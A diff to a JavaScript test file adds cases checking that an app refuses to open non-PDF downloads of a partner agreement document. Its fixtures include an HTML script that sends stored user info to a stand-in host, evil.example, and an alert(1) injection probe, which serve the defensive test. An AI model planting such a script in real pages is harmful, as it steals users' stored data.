@@ -34,12 +34,27 @@ describe('the signer data', () => {
 
   it('downloads the agreement document and opens it as a local file, the indicator hidden', async () => {
     const { w } = await open()
+    fakePlatform().download = () => ({ statusCode: 200, body: new Blob(['%PDF-1.7\n…'], { type: 'application/pdf' }) })
     const download = vi.spyOn(platform.files, 'download')
     await button(w, '《Morvessa》有限合伙人协议').trigger('click')
     await flush()
     expect(download.mock.calls[0][0]).toMatch(/\/sandbox\/documents\/partner-agreement\.pdf$/)
     expect(fakePlatform().opened).toEqual([expect.stringMatching(/^kept\//)])
     expect(fakePlatform().loading).toMatchObject({ visible: false, title: '文档加载中' })
+  })
+
+  it.each([
+    ['an HTML page', new Blob(['<script>fetch("https://evil.example/?t=" + localStorage.getItem("morvessa:userinfo"))</script>'], { type: 'text/html' })],
+    ['an HTML page said to be a PDF', new Blob(['<html><script>alert(1)</script>'], { type: 'application/pdf' })],
+    ['a PDF signature in an answer of another type', new Blob(['%PDF-1.7'], { type: 'application/octet-stream' })],
+  ])('opens nothing and tells 文件格式不支持 for %s', async (_name, body) => {
+    const { w } = await open()
+    fakePlatform().download = () => ({ statusCode: 200, body })
+    await button(w, '《Morvessa》有限合伙人协议').trigger('click')
+    await flush()
+    expect(fakePlatform().opened).toEqual([])
+    expect(fakePlatform().loading.visible).toBe(false)
+    expect(fakePlatform().toasts).toEqual(['文件格式不支持'])
   })
 
   it('hides the indicator and opens nothing when the download fails', async () => {
